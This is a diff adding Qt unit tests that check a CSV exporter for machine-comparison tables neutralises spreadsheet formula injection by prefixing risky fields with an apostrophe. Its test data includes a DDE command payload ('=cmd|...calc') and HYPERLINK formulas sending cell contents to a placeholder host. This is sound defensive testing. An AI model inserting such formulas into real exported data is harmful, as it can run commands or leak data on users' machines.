@@ -66,6 +66,9 @@ private slots:
     void csvBytesExact();
     void csvFieldsQuotedWhereNeeded_data();
     void csvFieldsQuotedWhereNeeded();
+    void csvTextThatStartsAFormulaGetsAnApostrophe_data();
+    void csvTextThatStartsAFormulaGetsAnApostrophe();
+    void csvComparisonNumbersStayNumbersAndFormulasStayText();
 };
 
 void TstTabelaPorownania::rowsInOrderOfFirstAppearance()
@@ -236,6 +239,57 @@ void TstTabelaPorownania::csvFieldsQuotedWhereNeeded()
     QFETCH(QString, pole);
     QFETCH(QString, zapis);
     QCOMPARE(poleCsv(pole), zapis);
+}
+
+void TstTabelaPorownania::csvTextThatStartsAFormulaGetsAnApostrophe_data()
+{
+    QTest::addColumn<QString>("pole");
+    QTest::addColumn<bool>("liczba");
+    QTest::addColumn<QString>("zapis");
+    QTest::newRow("=") << "=2+3" << false << "'=2+3";
+    QTest::newRow("+") << "+48 600" << false << "'+48 600";
+    QTest::newRow("-") << "-obrotowy" << false << "'-obrotowy";
+    QTest::newRow("@") << "@SUM(A1)" << false << "'@SUM(A1)";
+    QTest::newRow("tab") << "\tx" << false << "'\tx";
+    QTest::newRow("carriage return, quoted") << "\r=1" << false << "\"'\r=1\"";
+    QTest::newRow("DDE") << "=cmd|' /C calc'!A0" << false << "'=cmd|' /C calc'!A0";
+    QTest::newRow("quoted link") << "=HYPERLINK(\"http://x/?\"&B3;\"PL\")" << false
+                                 << "\"'=HYPERLINK(\"\"http://x/?\"\"&B3;\"\"PL\"\")\"";
+    QTest::newRow("a text that only holds a sign later") << "PL=300-4" << false << "PL=300-4";
+    QTest::newRow("a blank first") << " =1" << false << " =1";
+    QTest::newRow("negative number") << "-12,5" << true << "-12,5";
+    QTest::newRow("number") << "45" << true << "45";
+}
+
+void TstTabelaPorownania::csvTextThatStartsAFormulaGetsAnApostrophe()
+{
+    QFETCH(QString, pole);
+    QFETCH(bool, liczba);
+    QFETCH(QString, zapis);
+    QCOMPARE(poleCsv(PoleCsv{pole, liczba}), zapis);
+}
+
+// Texts come from the catalogue: machine, group and parameter names.
+void TstTabelaPorownania::csvComparisonNumbersStayNumbersAndFormulasStayText()
+{
+    QList<DaneMaszyny> m{maszyna(QStringLiteral("1"),
+                                 QStringLiteral("=HYPERLINK(\"http://x/?\"&C3)"), QString(), -12.5,
+                                 {par(QStringLiteral("ciąg"), QStringLiteral("kN"), -3.0),
+                                  par(QStringLiteral("+zakres"), QString(), 0.0, -5.0, 3.0)}),
+                         maszyna(QStringLiteral("2"), QStringLiteral("@PL"), QStringLiteral("-B"),
+                                 4.0,
+                                 {par(QStringLiteral("ciąg"), QStringLiteral("kN"), 2.0),
+                                  par(QStringLiteral("+zakres"), QString(), 0.0, 1.0, 2.0)})};
+    m[1].klucz.grupa = QStringLiteral("-2+3");
+    const QByteArray csv =
+        tekstCsv(wierszeTekstu(zbudujTabele(m), true, QLocale(QLocale::Polish, QLocale::Poland)));
+    QCOMPARE(csv,
+             "\xEF\xBB\xBF" + QStringLiteral(";\"'=HYPERLINK(\"\"http://x/?\"\"&C3)\";'@PL -B\r\n"
+                                             "Grupa;Pługi;'-2+3\r\n"
+                                             "Cena (tys.zł);-12,5;4\r\n"
+                                             "ciąg [kN];-3;2\r\n"
+                                             "'+zakres;'-5–3;1–2\r\n")
+                                  .toUtf8());
 }
 
 QTEST_GUILESS_MAIN(TstTabelaPorownania)
